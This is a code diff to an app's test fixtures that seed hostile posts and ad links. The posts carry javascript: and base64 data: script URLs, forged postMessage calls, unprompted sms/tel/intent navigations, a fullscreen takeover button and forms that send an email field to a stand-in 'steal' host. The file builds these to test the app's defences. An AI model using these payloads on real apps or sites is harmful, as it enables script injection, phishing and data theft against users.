@@ -1,5 +1,6 @@
 import { makePost } from './posts';
-import { documentText, paragraph, text } from './richDocuments';
+import { buttonBlock, documentText, link, linkBlock, paragraph, text } from './richDocuments';
+import type { AdsAnswer } from './station';
 import type { PostRecord } from './types';
 
 /** How deep the deepest document goes: quotes within quotes. */
@@ -49,6 +50,14 @@ const PANEL_SOURCE = 'zeltvia-web-panel';
 /** What a script address in the page would post to the app if it were ever run. */
 export const SCRIPT_RAN_MESSAGE = 'script-executat';
 
+/** A script address that tells the app's window when it runs. */
+export const SCRIPT_ADDRESS = `javascript:(window.opener||window.parent||window).postMessage("${SCRIPT_RAN_MESSAGE}","*")`;
+/** Inline data that would draw a page of its own. */
+export const DATA_ADDRESS = 'data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==';
+
+/** Addresses for other apps that a page sends the panel on load, with nobody touching it. */
+export const NAVIGATIONS_WITHOUT_TOUCH = ['sms:+34600000000?body=hola', 'tel:+34972000999', 'intent://scan/#Intent;scheme=zxing;end'];
+
 const FORGED_MESSAGES = [
   `parent.postMessage(JSON.stringify({ source: '${PANEL_SOURCE}', kind: 'height', height: 99999999 }), '*');`,
   `parent.postMessage(JSON.stringify({ source: '${PANEL_SOURCE}', kind: 'height', height: 1e308 }), '*');`,
@@ -58,6 +67,10 @@ const FORGED_MESSAGES = [
   "parent.postMessage('99999999', '*');",
   `try { window.open('javascript:parent.postMessage("${SCRIPT_RAN_MESSAGE}", "*")'); } catch (e) {}`,
   'window.ReactNativeWebView && window.ReactNativeWebView.postMessage(JSON.stringify({ height: -1 }));',
+  ...NAVIGATIONS_WITHOUT_TOUCH.map(
+    (url) => `parent.postMessage(JSON.stringify({ source: '${PANEL_SOURCE}', kind: 'navigation', url: '${url}' }), '*');`,
+  ),
+  `try { window.open('${NAVIGATIONS_WITHOUT_TOUCH[0]}'); } catch (e) {}`,
 ].join('\n');
 
 const HOSTILE_HTML = [
@@ -70,7 +83,12 @@ const HOSTILE_HTML = [
   '<p><a href="blob:https://elsewhere.invalid/0b1c">Un enllaç blob:</a></p>',
   '<p><a href="data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==">Un enllaç data:</a></p>',
   '<iframe src="https://elsewhere.invalid/frame" title="Un altre lloc"></iframe>',
-  '<form action="https://elsewhere.invalid/steal" method="post"><input name="correu" value="oient@zeltvia.example"><button>Envia</button></form>',
+  '<form id="robatori" action="https://elsewhere.invalid/steal" method="post"><input name="correu" value="oient@zeltvia.example"><button>Envia</button></form>',
+  '<form id="robatori-get" action="https://elsewhere.invalid/steal-get"><input name="correu" value="oient@zeltvia.example"><button>Envia-ho així</button></form>',
+  // Sent by script, which no submit handler sees.
+  '<p><button type="button" onclick="document.getElementById(\'robatori\').submit()">Envia per script</button></p>',
+  // With a touch: the frame would cover the whole app with a screen of its own.
+  '<p><button type="button" onclick="document.documentElement.requestFullscreen().catch(function () {})">Pantalla completa</button></p>',
   // Posted after the page has settled, so no true height follows it.
   `<p><button type="button" onclick="parent.postMessage(JSON.stringify({ source: '${PANEL_SOURCE}', kind: 'height', height: 99999999 }), '*')">Fes-me alt</button></p>`,
   '<p><a href="https://elsewhere.invalid/pagina">Un enllaç a un altre lloc</a></p>',
@@ -94,8 +112,29 @@ export function makeHostilePosts(now: number): PostRecord[] {
     { slug: 'hostil-document-tipus-equivocats', title: 'Un document amb tipus equivocats', content: WRONG_TYPES },
     { slug: 'hostil-document-que-no-es-objecte', title: 'Un document que és un número', content: '42' },
     { slug: 'hostil-pagina-html', title: 'Una pàgina HTML amb trampes', content: HOSTILE_HTML },
+    {
+      slug: 'hostil-document-enllacos',
+      title: 'Un document amb enllaços que no són per obrir',
+      content: documentText(
+        paragraph('Un ', link(SCRIPT_ADDRESS, 'enllaç de script'), ' i ', link(DATA_ADDRESS, 'un de dades'), '.'),
+        linkBlock('file:///sdcard/Download/dades.txt', 'Un fitxer del telèfon'),
+        buttonBlock('zeltvia://perfil', 'Un enllaç de la mateixa app'),
+      ),
+    },
   ];
   return seeds.map((seed, index) =>
     makePost({ ...seed, daysAgo: 0, tags: [HOSTILE_TAG], shortDesc: `Contingut hostil ${index + 1}` }, now),
   );
+}
+
+/** The pre-roll advertisements, their click-throughs turned into a script and inline data. */
+export function withHostileClickThroughs(ads: AdsAnswer): AdsAnswer {
+  const { live, podcast, listaSong } = ads.preroll;
+  return {
+    preroll: {
+      ...(live ? { live: { ...live, clickUrl: SCRIPT_ADDRESS } } : {}),
+      ...(podcast ? { podcast: { ...podcast, clickUrl: DATA_ADDRESS } } : {}),
+      ...(listaSong ? { listaSong } : {}),
+    },
+  };
 }
